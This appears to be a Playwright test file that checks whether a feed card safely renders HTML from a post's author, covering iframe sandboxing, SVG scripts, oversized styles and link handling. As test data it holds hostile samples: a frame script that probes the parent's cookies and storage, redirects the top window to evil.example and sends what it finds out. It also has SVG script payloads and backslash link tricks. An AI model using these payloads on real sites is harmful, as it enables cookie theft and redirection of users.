/*
 * Checks in a real browser how a feed card shows HTML chosen by a post's writer: frames, pictures,
 * outsized styles, long bodies and links. The tests share one path: readerOfOnePost publishes a
 * body through the service API, the reader signs in, and the card is found by post id, then
 * measured or clicked. Routes, listeners and init scripts are set before signIn, so they are in
 * place when the app loads. Requests to the example hosts are answered or aborted inside the
 * browser context, and what happened comes back through arrays, a probe variable and fields on
 * window.
 */
import type { Request } from '@playwright/test';
import { signIn } from './support/accounts';
import { scrollToFeedCard } from './support/scrollToFeedCard';
import type { ServiceApi, TestAccount } from './support/ServiceApi';
import { expect, test } from './support/test';

declare global {
  interface Window {
    __opened: string[];
    /**
     * Optional because only the script and onload handler in svgPicture write it; undefined means
     * neither ran.
     */
    __svgRan?: number;
  }
}

/** A fresh reader whose feed holds one post of a fresh writer, with `body` as its text. */
async function readerOfOnePost(api: ServiceApi, body: string): Promise<{ reader: TestAccount; postId: number }> {
  const reader = await api.register('reader');
  const writer = await api.register('writer');
  // The follow brings the writer's post into the reader's feed. Both accounts are new, so posts of
  // other tests stay out.
  await api.follow(reader, writer.blogId);
  const postId = await api.publishText(writer, 'Post with markup', body);
  return { reader, postId };
}

/** The player page the test serves as https://player.example: it reports what it could reach. */
const playerPage = `<!doctype html><title>Player</title><p>Player ready</p><script>
  const probe = {};
  try { probe.top = 'read ' + window.top.document.title; } catch (error) { probe.top = 'refused ' + error.name; }
  try { probe.parent = 'read ' + window.parent.localStorage.length; } catch (error) { probe.parent = 'refused ' + error.name; }
  try { window.top.location.href = 'https://evil.example/moved'; } catch (error) { probe.navigate = 'refused ' + error.name; }
  try { probe.cookie = document.cookie; } catch (error) { probe.cookie = 'refused ' + error.name; }
  fetch('https://player.example/probe?' + encodeURIComponent(JSON.stringify(probe)), { credentials: 'include' }).catch(() => {});
</script>`;

/** An SVG picture with a script of its own, which must not run where the picture is shown. */
const svgPicture =
  '<svg xmlns="http://www.w3.org/2000/svg" width="40" height="40" onload="top.__svgRan = 1">' +
  '<rect width="40" height="40" fill="#2a7"/><script>top.__svgRan = 2</script></svg>';

test.describe('post HTML', () => {
  test('an https frame and SVG pictures show, and the frame reaches neither the app nor its cookies', async ({
    page,
    api,
    service,
    app,
  }) => {
    const context = page.context();
    // A cookie of the app's origin that would go with any request to it (SameSite=None).
    await context.addCookies([{ name: 'app', value: 'app-cookie', url: service.origin, sameSite: 'None', secure: true }]);
    const foreign: Request[] = [];
    // Listening on the context also covers frames and new tabs. An aborted request is still
    // recorded here, so a try at evil.example shows up below.
    context.on('request', (request) => {
      if (/^https?:\/\/(player|evil)\.example\//.test(request.url())) foreign.push(request);
    });
    // Stays undefined until the player page's fetch reaches the route handler, hence the poll
    // further down.
    let probe: Record<string, string> | undefined;
    await context.route('https://player.example/**', async (route) => {
      const url = new URL(route.request().url());
      if (url.pathname === '/probe') {
        // The probe travels in the query: slice(1) drops the "?", decoding gives the JSON text,
        // and parsing gives fields such as top: "refused SecurityError".
        probe = JSON.parse(decodeURIComponent(url.search.slice(1))) as Record<string, string>;
        return route.fulfill({ status: 204 });
      }
      return route.fulfill({ contentType: 'text/html', body: playerPage });
    });
    await context.route('https://evil.example/**', (route) => route.abort());
    // Served from the app's own origin, so the origin alone would not keep the picture's script
    // from `top`; showing it as an image does.
    await context.route(`${service.origin}/e2e-pictures/square.svg`, (route) =>
      route.fulfill({ contentType: 'image/svg+xml', body: svgPicture }),
    );

    const { reader, postId } = await readerOfOnePost(
      api,
      '<p>Watch this</p><iframe src="https://player.example/embed/1" title="The clip"' +
        ' width="5000" height="5000" sandbox="allow-scripts allow-same-origin allow-top-navigation"></iframe>' +
        '<p><img src="/e2e-pictures/square.svg" alt="Green square picture"></p>' +
        '<svg width="30" height="30" viewBox="0 0 30 30"><circle cx="15" cy="15" r="12" fill="#c33"/></svg>',
    );
    await signIn(page, reader);
    const card = await scrollToFeedCard(page, postId);

    const frame = card.locator('iframe');
    await expect(frame).toHaveAttribute('title', 'The clip');
    await expect(card.frameLocator('iframe').getByText('Player ready')).toBeVisible();
    const picture = card.getByRole('img', { name: 'Green square picture' });
    await expect(picture).toBeVisible();
    // `complete` is also true for a picture that failed to load, but its naturalWidth is then 0.
    // Only a decoded picture gives 40, the width the SVG declares.
    await expect.poll(() => picture.evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth)).toBe(40);
    await expect(card.locator('svg circle')).toBeVisible();

    // Inside the card, at its width, whatever size the post asked for.
    const [cardBox, frameBox] = [await card.boundingBox(), await frame.boundingBox()];
    expect(frameBox!.x).toBeGreaterThanOrEqual(cardBox!.x);
    // One pixel of slack for fractional layout: a card at x 0 and 400 wide allows a right edge up
    // to 401, far below the 5000 the post asked for.
    expect(frameBox!.x + frameBox!.width).toBeLessThanOrEqual(cardBox!.x + cardBox!.width + 1);
    expect(frameBox!.height).toBeLessThan(page.viewportSize()!.height);

    // Waiting here also ensures that the probe request is in `foreign` before that list is read.
    await expect.poll(() => probe).toBeDefined();
    // Another origin is enough to refuse top and parent. A refused document.cookie needs an opaque
    // origin, which means the frame did not get the allow-same-origin that the post wrote.
    expect([probe!.top, probe!.parent, probe!.cookie]).toEqual([
      'refused SecurityError',
      'refused SecurityError',
      'refused SecurityError',
    ]);
    // Moving the app is refused, whether or not the refusal throws: the app stays where it is.
    expect([undefined, 'refused SecurityError']).toContain(probe!.navigate);
    expect(page.url().startsWith(service.origin)).toBe(true);
    // Read after the picture has loaded; earlier, undefined would prove nothing.
    expect(await page.evaluate(() => window.__svgRan)).toBeUndefined();

    // allHeaders is used because headers() leaves out cookie-related headers. The names come in
    // lower case, as the lookups below expect.
    const sent = await Promise.all(
      foreign.map(async (request) => ({ url: request.url(), headers: await request.allHeaders() })),
    );
    // Guards the loop below, which would pass without checking anything if the list were empty.
    expect(sent.map((s) => s.url)).toEqual(
      expect.arrayContaining(['https://player.example/embed/1', expect.stringMatching(/^https:\/\/player\.example\/probe/)]),
    );
    for (const { url, headers } of sent) {
      expect(url, 'nothing reaches evil.example').not.toMatch(/evil\.example/);
      expect(headers['cookie'] ?? '', url).not.toContain('app-cookie');
      expect(headers['authorization'], url).toBeUndefined();
      expect(headers['referer'], url).toBeUndefined();
      expect(JSON.stringify(headers) + url, url).not.toContain(reader.token);
    }
    expect(app.pageErrors).toEqual([]);
  });

  test('a body taller than 500 px is folded behind "Expand", which shows the rest and goes', async ({ page, api }) => {
    const paragraphs = Array.from({ length: 40 }, (_, n) => `<p>Paragraph ${n + 1} of the long body</p>`).join('');
    const { reader, postId } = await readerOfOnePost(api, paragraphs);
    await signIn(page, reader);
    const card = await scrollToFeedCard(page, postId);
    const folded = card.getByTestId('expandable-post');
    const expand = card.getByRole('button', { name: 'Expand' });
    await expect(expand).toBeVisible();
    // The 500 px limit plus one for rounding.
    expect((await folded.boundingBox())!.height).toBeLessThanOrEqual(501);
    await expand.click();
    // boundingBox does not retry, so waiting for the button to go keeps the next height from being
    // read too early.
    await expect(expand).toHaveCount(0);
    expect((await folded.boundingBox())!.height).toBeGreaterThan(600);
    await card.getByText('Paragraph 40 of the long body').scrollIntoViewIfNeeded();
    await expect(card.getByText('Paragraph 40 of the long body')).toBeInViewport();
  });

  test('huge font sizes, padding and spacing leave a short post within the screen', async ({ page, api }) => {
    // The text sizes, spacing and table width each ask for far more than a screen, in several
    // units and on nested elements, so a limit on one property or tag is not enough.
    const { reader, postId } = await readerOfOnePost(
      api,
      '<p style="font-size: 100000px; padding: 1e6px; line-height: 1e4; letter-spacing: 1e4px; word-spacing: 1e5px;' +
        ' text-indent: 1e6px">Huge words</p>' +
        '<p><span style="vertical-align: 1e5px; font-size: calc(100vw * 100)">Raised</span> text</p>' +
        '<table width="5289"><tr><td width="5289">A wide table</td></tr></table>',
    );
    await signIn(page, reader);
    const card = await scrollToFeedCard(page, postId);
    const body = card.locator('[data-html-content]');
    await expect(body).toContainText('Huge words');
    // Short enough that the card offers nothing to expand.
    await expect(card.getByRole('button', { name: 'Expand' })).toHaveCount(0);

    const screen = page.viewportSize()!;
    const [cardBox, bodyBox] = [await card.boundingBox(), await body.boundingBox()];
    expect(bodyBox!.height).toBeLessThan(2 * screen.height);
    expect(cardBox!.height).toBeLessThan(2 * screen.height);
    expect(cardBox!.x).toBeGreaterThanOrEqual(0);
    expect(cardBox!.x + cardBox!.width).toBeLessThanOrEqual(screen.width);
    // Text at most twice the card's own size, and every word within the card's width.
    const sizes = await body.evaluate((element) => {
      // Computed sizes come in pixels, so parseFloat turns "16px" into 16; with that as the body's
      // own size, the largest allowed below is 32.
      const own = parseFloat(getComputedStyle(element).fontSize);
      const largest = Math.max(
        ...[...element.querySelectorAll('*')].map((e) => parseFloat(getComputedStyle(e).fontSize)),
      );
      const box = element.getBoundingClientRect();
      const outside = [...element.querySelectorAll('p, span, td')].filter((e) => {
        const r = e.getBoundingClientRect();
        return r.left < box.left - 1 || r.right > box.right + 1;
      });
      return { own, largest, outside: outside.map((e) => e.textContent) };
    });
    expect(sizes.largest).toBeLessThanOrEqual(2 * sizes.own);
    // The list holds the text of the elements that stick out, so a failure names them.
    expect(sizes.outside).toEqual([]);
    // A scrollWidth above the screen's width would mean the page scrolls sideways.
    expect(await page.evaluate(() => document.documentElement.scrollWidth)).toBeLessThanOrEqual(screen.width);
  });

  test('every way of opening a link goes through the launcher, and host-relative links open nothing', async ({
    page,
    api,
  }) => {
    const context = page.context();
    const pages: string[] = [];
    // The app's own page already exists, so only tabs or windows opened later are listed.
    context.on('page', (opened) => pages.push(opened.url()));
    const foreign: string[] = [];
    await context.route(/evil\.example/, (route) => {
      foreign.push(route.request().url());
      return route.abort();
    });
    await page.addInitScript(() => {
      window.__opened = [];
      window.open = (url?: string | URL) => {
        window.__opened.push(String(url));
        return null;
      };
    });
    // After string escaping the second and third addresses are /\evil.example/y and
    // \\evil.example/z. Browsers read a backslash as a slash in web addresses, so all three would
    // lead to evil.example.
    const { reader, postId } = await readerOfOnePost(
      api,
      '<p><a href="//evil.example/x">Foreign one</a> <a href="/\\evil.example/y">Foreign two</a>' +
        ' <a href="\\\\evil.example/z">Foreign three</a> <a href="/post/1">Site page</a></p>',
    );
    await signIn(page, reader);
    const card = await scrollToFeedCard(page, postId);
    const opened = () => page.evaluate(() => window.__opened);

    for (const name of ['Foreign one', 'Foreign two', 'Foreign three']) {
      // Found by text, since an anchor without href has no link role.
      const link = card.getByText(name, { exact: true });
      await expect(link).toBeVisible();
      expect(await link.getAttribute('href'), name).toBeNull();
      // A middle click fires auxclick instead of click, so it takes another path through the page
      // than the three clicks after it.
      await link.click({ button: 'middle' });
      await link.click({ modifiers: ['ControlOrMeta'] });
      await link.click({ modifiers: ['Shift'] });
      await link.click();
    }

    const site = card.getByRole('link', { name: 'Site page' });
    const address = await site.getAttribute('href');
    // The site path comes out as an absolute address, whatever the host.
    expect(address).toMatch(/^https?:\/\/[^/]+\/post\/1$/);
    await site.click({ button: 'middle' });
    // Exactly one entry also shows that the twelve clicks on the foreign links never reached
    // window.open.
    await expect.poll(opened).toEqual([address]);
    await site.click({ modifiers: ['ControlOrMeta'] });
    await site.click({ modifiers: ['Shift'] });
    await site.focus();
    await page.keyboard.press('Enter');
    // One entry each for middle click, Ctrl or Cmd click, Shift click and Enter; a doubled opening
    // would fail as well.
    await expect.poll(opened).toEqual([address, address, address, address]);

    // The launcher opened each (its window.open stood in for here); the browser opened nothing itself.
    await page.evaluate(() => new Promise((done) => requestAnimationFrame(() => done(null))));
    expect(pages).toEqual([]);
    expect(foreign).toEqual([]);
    // The card is still there, so no click navigated the app's own tab away.
    await expect(card).toBeVisible();
  });
});
